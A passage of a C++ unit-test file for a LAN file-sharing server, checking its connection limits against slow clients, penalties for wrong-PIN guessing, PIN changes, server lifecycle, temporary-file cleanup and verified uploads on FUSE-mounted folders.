    slow.push_back(std::make_unique<LANRawClient>(port, "127.0.0.9"));
    slow.back()->send(start + rest);
    ASSERT_TRUE(headPassed(*slow.back()));
    EXPECT_EQ(slow.front()->readAll(), "");
    slow.erase(slow.begin());

    // Every other head comes: now each place holds a complete one.
    for (std::size_t i = 0; i + 1 < slow.size(); ++i) {
        ASSERT_TRUE(slow[i]->send(rest));
        ASSERT_TRUE(headPassed(*slow[i])) << i;
    }
    const VornShellResult curl = vornShell("curl -sS -i --noproxy '*' --interface 127.0.0.10 " + url("/api/v1/info"));
    expectBusy(curl.output);
    expectBusy(lanExchange(port, "GET /api/v1/info HTTP/1.1\r\n\r\n", "127.0.0.11"));

    // Nothing held was lost.
    for (const auto& client : slow) {
        client->send("{\"text\":\"x\"}");
    }
    for (const auto& client : slow) {
        EXPECT_EQ(lanParseResponse(client->readAll()).statusLine, "HTTP/1.1 200 OK");
    }
    EXPECT_EQ(recorder.receivedClipboard().size(), slow.size());
}

// A refused client reads its answer while it still sends, but is not listened to for ever.
TEST_F(LANSledServerTest, ARefusedClientIsHeardOutOnlyBriefly) {
    LANServerLimits limits;
    limits.maximumConnectionsPerPeer = 1;
    // Only the bound on the bytes ends the refusal here.
    limits.refusalLinger = std::chrono::hours(1);
    startServer(limits);
    LANRawClient holding(port);
    ASSERT_TRUE(holding.send("GET /api/v1/info HTTP/1.1\r\n"));
    LANRawClient refused(port);
    const std::string busy = LANProtocol::busyResponse();
    EXPECT_EQ(refused.readAtLeast(busy.size()), busy);
    const std::string chunk(1 << 20, 'u');
    int sent = 0;
    while (sent < 64 && refused.send(chunk)) ++sent;
    EXPECT_LT(sent, 64);
}

TEST_F(LANSledServerTest, APeerHoldingItsShareLeavesRoomForOthers) {
    LANServerLimits limits;
    limits.maximumConnections = 8;
    limits.maximumConnectionsPerPeer = 3;
    startServer(limits);
    // Three slow heads from one address, as a peer dribbling a byte now and then would hold them.
    std::vector<std::unique_ptr<LANRawClient>> held;
    for (int i = 0; i < 3; ++i) {
        held.push_back(std::make_unique<LANRawClient>(port, "127.0.0.1"));
        ASSERT_TRUE(held.back()->send("GET /api/v1/info HTTP/1.1\r\n"));
    }
    LANRawClient beyondItsShare(port, "127.0.0.1");
    expectBusy(beyondItsShare.readAll());
    for (const char* other : {"127.0.0.2", "127.0.0.3"}) {
        EXPECT_EQ(lanParseResponse(lanExchange(port, "GET / HTTP/1.1\r\n\r\n", other)).statusLine, "HTTP/1.1 200 OK")
            << other;
    }
    // The held connections are still served, and a finished one frees its place.
    held.front()->send("\r\n");
    EXPECT_EQ(lanParseResponse(held.front()->readAll()).statusLine, "HTTP/1.1 200 OK");
    // The server gives the place back as the connection ends, just after its answer.
    std::string again;
    for (int attempt = 0; attempt < 3000; ++attempt) {
        again = lanExchange(port, "GET /api/v1/info HTTP/1.1\r\n\r\n", "127.0.0.1");
        if (lanParseResponse(again).statusLine != "HTTP/1.1 503 Service Unavailable") break;
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    EXPECT_EQ(lanParseResponse(again).statusLine, "HTTP/1.1 200 OK");
}

// The k-th wrong PIN the server has seen puts its address under a penalty of k times the unit, and
// an address has no PIN judged while its penalty runs; so of n wrong answers to `peers` addresses
// all but the last of each address sat out their penalties, which takes at least
// unit * (n - peers)(n - peers + 1)/2 / peers.
TEST_F(LANSledServerTest, WrongPINsCostTimeFromOneAddressAndFromSeveral) {
    const std::chrono::milliseconds unit(40);
    LANServerLimits limits;
    limits.pinPenaltyUnit = unit;
    const struct {
        std::vector<const char*> peers;
        int connectionsPerPeer;
    } cases[] = {
        {{"127.0.0.1"}, 12},
        {{"127.0.0.2", "127.0.0.3", "127.0.0.4", "127.0.0.5"}, 4},
    };
    for (const auto& c : cases) {
        startServer(limits);
        std::pair<int, std::chrono::steady_clock::duration> seen;
        {
            LANPINGuessers guessers(port, c.peers, c.connectionsPerPeer);
            seen = guessers.countAfter(3, std::chrono::milliseconds(2000));
            // Meanwhile an address that never guessed wrong is answered at once.
            EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: 4821\r\n\r\n",
                                                   "127.0.0.9"))
                          .statusLine,
                      "HTTP/1.1 200 OK");
            guessers.stop();
            server.reset();
        }
        const auto [answers, elapsed] = seen;
        const double peers = static_cast<double>(c.peers.size());
        const double beyond = std::max(0.0, answers - peers);
        const double least = static_cast<double>(unit.count()) * beyond * (beyond + 1) / 2.0 / peers;
        const double tookMilliseconds = std::chrono::duration<double, std::milli>(elapsed).count();
        EXPECT_GE(tookMilliseconds, least)
            << answers << " wrong answers to " << c.peers.size() << " addresses";
        // A wait of one unit per request on 12 parallel connections would have answered hundreds.
        EXPECT_LT(answers, 60) << c.peers.size() << " addresses";
    }
}

// A wrong PIN is answered at once; its address's next PINs are then not judged until its penalty
// is over, but answered at once with when to ask again. Other addresses are judged meanwhile.
TEST_F(LANSledServerTest, AWrongPINIsAnsweredAtOnceAndItsAddressWaitsOutThePenalty) {
    LANServerLimits limits;
    limits.pinPenaltyUnit = std::chrono::hours(1);
    startServer(limits);
    const std::string right = "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: 4821\r\n\r\n";
    const LANParsedResponse wrong =
        lanParseResponse(lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: 0000\r\n\r\n", "127.0.0.1"));
    EXPECT_EQ(wrong.statusLine, "HTTP/1.1 401 Unauthorized");
    EXPECT_EQ(wrong.json(), nlohmann::json({{"error", "Invalid PIN"}}));

    for (const char* pinField : {"X-VornSled-PIN: 4821\r\n", "X-VornSled-PIN: 1111\r\n"}) {
        const LANParsedResponse held = lanParseResponse(
            lanExchange(port, std::string("POST /api/v1/clipboard HTTP/1.1\r\n") + pinField +
                                  "Content-Length: 12\r\n\r\n{\"text\":\"x\"}", "127.0.0.1"));
        EXPECT_EQ(held.statusLine, "HTTP/1.1 429 Too Many Requests") << pinField;
        EXPECT_NE(held.head.find("\r\nRetry-After: 3600"), std::string::npos) << held.head;
        EXPECT_EQ(held.json(), nlohmann::json({{"error", "Too many wrong PINs"}}));
    }
    EXPECT_TRUE(recorder.receivedClipboard().empty());
    // A request without a PIN guesses nothing and is refused as ever.
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\n\r\n", "127.0.0.1")).statusLine,
              "HTTP/1.1 401 Unauthorized");
    EXPECT_EQ(lanParseResponse(lanExchange(port, right, "127.0.0.7")).statusLine, "HTTP/1.1 200 OK");
    // The portal and the info object never wait.
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET / HTTP/1.1\r\n\r\n", "127.0.0.1")).statusLine, "HTTP/1.1 200 OK");
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/info HTTP/1.1\r\n\r\n", "127.0.0.1")).statusLine,
              "HTTP/1.1 200 OK");
}

// The gate remembers a bounded number of networks that guessed wrong. Once it is full, a network
// it does not know is judged only as one that guessed wrong would be: a flood of fresh networks
// neither pushes the known ones' penalties out nor wins a free guess each.
TEST_F(LANSledServerTest, AFullMemoryOfGuessersKeepsTheirPenaltiesAndGivesStrangersNoFreeGuess) {
    LANServerLimits limits;
    limits.pinPenaltyUnit = std::chrono::hours(1);
    limits.pinRememberedNetworks = 4;
    limits.pinPenaltiesAtOnce = 6;
    startServer(limits);
    const auto shares = [&](const std::string& from, const std::string& presented) {
        return lanParseResponse(lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: " + presented + "\r\n\r\n",
                                            from.c_str()))
            .statusLine;
    };
    const std::string wrong = "HTTP/1.1 401 Unauthorized";
    const std::string wait = "HTTP/1.1 429 Too Many Requests";
    // Four networks fill the memory, two more the penalties that may run at once.
    for (int host = 1; host <= 6; ++host) {
        EXPECT_EQ(shares("127.0.0." + std::to_string(host), "0000"), wrong) << host;
    }
    for (int host = 1; host <= 6; ++host) {
        EXPECT_EQ(shares("127.0.0." + std::to_string(host), pin), wait) << host;
    }
    for (int host = 1; host <= 40; ++host) {
        EXPECT_EQ(shares("127.0.1." + std::to_string(host), host % 2 == 0 ? pin : "1111"), wait) << host;
    }
    for (int host = 1; host <= 4; ++host) {
        EXPECT_EQ(shares("127.0.0." + std::to_string(host), pin), wait) << host;
    }
}

// An address that gave the right PIN is judged whenever it asks, even once the gate's memory of
// guessers is full and every penalty it allows runs; of such addresses the gate keeps those that
// gave it most recently. A wrong PIN from one is judged at once too, and ends that standing, so
// an address a guesser takes over gets one guess, not a free run.
TEST_F(LANSledServerTest, AnAddressThatGaveTheRightPINIsJudgedThroughAFullGate) {
    LANServerLimits limits;
    limits.pinPenaltyUnit = std::chrono::hours(1);
    limits.pinRememberedNetworks = 4;
    limits.pinPenaltiesAtOnce = 4;
    limits.pinTrustedAddresses = 3;
    startServer(limits);
    const auto shares = [&](const std::string& from, const std::string& presented) {
        return lanParseResponse(lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: " + presented + "\r\n\r\n",
                                            from.c_str()));
    };
    const std::string ok = "HTTP/1.1 200 OK";
    const std::string wrong = "HTTP/1.1 401 Unauthorized";
    const std::string wait = "HTTP/1.1 429 Too Many Requests";
    for (int host = 1; host <= 3; ++host) {
        EXPECT_EQ(shares("127.0.2." + std::to_string(host), pin).statusLine, ok) << host;
    }
    // The first asks again, so the second is the one a fourth puts out.
    EXPECT_EQ(shares("127.0.2.1", pin).statusLine, ok);
    EXPECT_EQ(shares("127.0.2.4", pin).statusLine, ok);
    for (int host = 1; host <= 4; ++host) {
        EXPECT_EQ(shares("127.0.0." + std::to_string(host), "0000").statusLine, wrong) << host;
    }
    EXPECT_EQ(shares("127.0.1.1", pin).statusLine, wait);
    EXPECT_EQ(shares("127.0.2.2", pin).statusLine, wait);
    for (int round = 0; round < 3; ++round) {
        for (const char* trusted : {"127.0.2.1", "127.0.2.3", "127.0.2.4"}) {
            EXPECT_EQ(shares(trusted, pin).statusLine, ok) << trusted;
        }
    }

    const LANParsedResponse mistaken = shares("127.0.2.3", "1111");
    EXPECT_EQ(mistaken.statusLine, wrong);
    EXPECT_EQ(mistaken.json(), nlohmann::json({{"error", "Invalid PIN"}}));
    for (const char* presented : {"2222", pin}) {
        EXPECT_EQ(shares("127.0.2.3", presented).statusLine, wait) << presented;
    }
    EXPECT_EQ(shares("127.0.2.1", pin).statusLine, ok);
}

// Saving the settings again keeps the addresses that gave the right PIN; a new PIN, or the PIN
// turned off and on again, forgets them, so that only the PIN now asked for earns that standing.
TEST_F(LANSledServerTest, ChangingThePINForgetsTheAddressesThatGaveIt) {
    const struct {
        const char* name;
        std::vector<std::pair<bool, std::string>> changes;  // PIN required, PIN
        std::string presented;
        const char* status;
    } cases[] = {
        {"saved again", {{true, pin}}, pin, "HTTP/1.1 200 OK"},
        {"a new PIN", {{true, "7777"}}, "7777", "HTTP/1.1 429 Too Many Requests"},
        {"off and on", {{false, pin}, {true, pin}}, pin, "HTTP/1.1 429 Too Many Requests"},
    };
    for (const auto& c : cases) {
        LANServerLimits limits;
        limits.pinPenaltyUnit = std::chrono::hours(1);
        limits.pinRememberedNetworks = 1;
        limits.pinPenaltiesAtOnce = 1;
        startServer(limits);
        const auto shares = [&](const char* from, const std::string& presented) {
            return lanParseResponse(
                       lanExchange(port, "GET /api/v1/shares HTTP/1.1\r\nX-VornSled-PIN: " + presented + "\r\n\r\n", from))
                .statusLine;
        };
        EXPECT_EQ(shares("127.0.2.1", pin), "HTTP/1.1 200 OK") << c.name;
        // A guesser fills the gate: no one else is judged now.
        EXPECT_EQ(shares("127.0.0.1", "0000"), "HTTP/1.1 401 Unauthorized") << c.name;
        EXPECT_EQ(shares("127.0.1.1", pin), "HTTP/1.1 429 Too Many Requests") << c.name;
        for (const auto& [required, changed] : c.changes) {
            server->updateConfiguration("Desk & <Lab>", downloads, required, changed);
        }
        EXPECT_EQ(shares("127.0.2.1", c.presented), c.status) << c.name;
    }
}

TEST_F(LANSledServerTest, LifecycleAndConfiguration) {
    EXPECT_TRUE(server->isRunning());
    EXPECT_NE(port, 0);
    EXPECT_EQ(server->activePort(), port);

    // The port is taken by our own listener: a second server cannot bind it.
    LANSledServer other("Other", downloads, false, "");
    EXPECT_THROW(other.start(port, false, {}), std::system_error);
    EXPECT_FALSE(other.isRunning());
    EXPECT_EQ(other.activePort(), 0);

    server->updateConfiguration("Renamed", downloads, true, "9999");
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/clipboard?pin=4821 HTTP/1.1\r\n\r\n")).statusLine,
              "HTTP/1.1 401 Unauthorized");
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/clipboard?pin=9999 HTTP/1.1\r\n\r\n")).statusLine,
              "HTTP/1.1 200 OK");
    EXPECT_EQ(lanParseResponse(lanExchange(port, "GET /api/v1/info HTTP/1.1\r\n\r\n")).json()["deviceName"], "Renamed");

    // Starting again stops the old listener first; the same port can be bound again at once.
    const std::uint16_t again = server->start(port, false, {});
    EXPECT_EQ(again, port);
    server->stop();
    server->stop();
    EXPECT_FALSE(server->isRunning());
    EXPECT_EQ(server->activePort(), 0);
    EXPECT_FALSE(LANRawClient(port).connected());
}

TEST_F(LANSledServerTest, DestroyingTheServerMidUploadLeavesNoTemporaryFile) {
    LANRawClient client(port);
    client.send("POST /api/v1/upload HTTP/1.1\r\nX-VornSled-PIN: 4821\r\nContent-Length: 1000\r\n\r\nstarted");
    for (int i = 0; i < 200 && !lanHasTemporaryFile(downloads); ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    ASSERT_TRUE(lanHasTemporaryFile(downloads));
    server.reset();
    EXPECT_FALSE(lanHasTemporaryFile(downloads));
    EXPECT_EQ(client.readAll(), "");
}

// Uploads cut off by the end of the process receiving them (kill -9) go when a server starts on
// the folder; an upload another server is receiving right now goes on and lands.
TEST_F(LANSledServerTest, StartRemovesUploadsLeftByEndedProcesses) {
    LANRawClient client(port);
    const std::string body(1000, 'u');
    client.send("POST /api/v1/upload HTTP/1.1\r\nX-VornSled-PIN: 4821\r\nX-VornSled-Filename: live.bin\r\n"
                "Content-Length: 1000\r\n\r\n" + body.substr(0, 10));
    for (int i = 0; i < 200 && !lanHasTemporaryFile(downloads); ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    ASSERT_TRUE(lanHasTemporaryFile(downloads));
    const std::vector<std::string> live = lanFolderNames(downloads);

    // Named as locked, but nothing holds its lock any more: its receiver was killed.
    const std::string ended = "." + VornUUID::random().uuidString() + ".lock.vornsled.tmp";
    // An earlier build's, which named its receiver instead: it may still be receiving.
    const std::string earlierBuild =
        "." + VornUUID::random().uuidString() + "." + sledLocklessOwnerTag() + ".vornsled.tmp";
    const std::string unowned = "." + VornUUID::random().uuidString() + ".vornsled.tmp";
    const std::string someonesFile = "notes.vornsled.tmp";
    for (const std::string& name : {ended, earlierBuild, unowned, someonesFile}) {
        std::ofstream(downloads / name) << "left";
    }

    LANSledServer other("Other", downloads, false, "");
    other.start(0, false, {});
    std::vector<std::string> expected = live;
    expected.insert(expected.end(), {earlierBuild, unowned, someonesFile});
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(lanFolderNames(downloads), expected);

    client.send(body.substr(10));
    EXPECT_EQ(lanParseResponse(client.readAll()).statusLine, "HTTP/1.1 200 OK");
    EXPECT_EQ(vornReadFile(downloads / "live.bin"), body);
}

// A receive folder whose file system refuses rename flags (a bindfs view, as NFS and most FUSE
// file systems do) takes uploads: each lands whole and verified, and uploads of one name at once
// each keep a name of their own, none replacing another that took its name meanwhile.
TEST(LANSledServerReceiveFolder, UploadsLandWholeInAFolderWithoutRenameFlags) {
    VornTestFuseView view;
    VORN_REQUIRE_FUSE_VIEW(view);
    LANCallbackRecorder recorder;
    LANSledServer server("Desk", view.path(), true, pin, LANServerLimits());
    const std::uint16_t port = server.start(0, false, recorder.callbacks());
    constexpr int uploads = 8;
    std::vector<std::thread> senders;
    for (int i = 0; i < uploads; ++i) {
        senders.emplace_back([port, i] {
            const std::string body = "copy " + std::to_string(i) + std::string(20'000, 'x');
            lanExchange(port, "POST /api/v1/upload HTTP/1.1\r\nX-VornSled-PIN: " + std::string(pin) +
                                  "\r\nX-VornSled-Filename: same.txt\r\nX-VornSled-SHA256: " +
                                  VornSHA256::hexDigest(body) + "\r\nContent-Length: " + std::to_string(body.size()) +
                                  "\r\n\r\n" + body);
        });
    }
    for (std::thread& sender : senders) {
        sender.join();
    }
    const std::vector<LANReceivedFileItem> received = recorder.receivedFiles();
    ASSERT_EQ(received.size(), static_cast<std::size_t>(uploads));
    std::set<std::string> contents;
    for (const LANReceivedFileItem& item : received) {
        EXPECT_TRUE(item.verifiedMatch) << item.fileName;
        EXPECT_EQ(VornSHA256::hexDigest(vornReadFile(item.savedPath)), item.sha256Hex) << item.fileName;
        contents.insert(vornReadFile(item.savedPath));
    }
    EXPECT_EQ(contents.size(), static_cast<std::size_t>(uploads));
    EXPECT_EQ(lanFolderNames(view.path()).size(), static_cast<std::size_t>(uploads));
    EXPECT_FALSE(lanHasTemporaryFile(view.path()));
}

// A receive folder on a mount that shows a file closed moments ago at half its size: where its
// reads give every byte (for three seconds late), the read-back proves each upload whole and it is
// received; where its reads end where the size does (until the file is renamed), nothing is
// received, the answer says the folder has not yet shown the whole file, and nothing is left.
TEST(LANSledServerReceiveFolder, AFolderShowingSizesLateIsJudgedByReadingTheFileBack) {
    const struct {
        VornTestFuseView::Kind kind;
        bool received;
    } cases[] = {{VornTestFuseView::Kind::showsSizeLateForSeconds, true},
                 {VornTestFuseView::Kind::neverShowsWholeSize, false}};
    for (const auto& c : cases) {
        SCOPED_TRACE(VornTestFuseView::name(c.kind));
        VornTestFuseView view(c.kind);
        VORN_REQUIRE_FUSE_VIEW(view);
        LANCallbackRecorder recorder;
        LANSledServer server("Desk", view.path(), true, pin, LANServerLimits());
        const std::uint16_t port = server.start(0, false, recorder.callbacks());
        constexpr int uploads = 4;
        std::vector<std::string> answers;
        for (int i = 0; i < uploads; ++i) {
            const std::string body = "copy " + std::to_string(i) + std::string(40'000, 'x');
            answers.push_back(lanExchange(port, "POST /api/v1/upload HTTP/1.1\r\nX-VornSled-PIN: " + std::string(pin) +
                                                    "\r\nX-VornSled-Filename: late-" + std::to_string(i) +
                                                    ".txt\r\nX-VornSled-SHA256: " + VornSHA256::hexDigest(body) +
                                                    "\r\nContent-Length: " + std::to_string(body.size()) +
                                                    "\r\n\r\n" + body));
        }
        const std::vector<LANReceivedFileItem> received = recorder.receivedFiles();
        if (c.received) {
            ASSERT_EQ(received.size(), static_cast<std::size_t>(uploads));
            for (const LANReceivedFileItem& item : received) {
                EXPECT_TRUE(item.verifiedMatch) << item.fileName;
                EXPECT_EQ(VornSHA256::hexDigest(vornReadFile(view.source() / item.fileName)), item.sha256Hex);
            }
        } else {
            EXPECT_TRUE(received.empty());
            for (const std::string& answer : answers) {
                EXPECT_NE(answer.find("The receive folder has not yet shown the whole file: 20003 of the 40006 bytes "
                                      "received read back; it was not kept"),
                          std::string::npos)
                    << answer;
            }
            EXPECT_TRUE(lanFolderNames(view.source()).empty());
        }
        EXPECT_FALSE(lanHasTemporaryFile(view.source()));
    }
}

TEST(LANSledServerPIN, ConstantTimeEqualsComparesDigests) {
    const struct {
        const char* a;
        const char* b;
        bool equal;
    } cases[] = {
        {"1234", "1234", true}, {"", "", true}, {"", "1234", false}, {"1234", "12345", false},
        {"1234", "1235", false}, {"çok", "çok", true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(LANSledServer::constantTimeEquals(c.a, c.b), c.equal) << c.a << " / " << c.b;
    }
}

}  // namespace
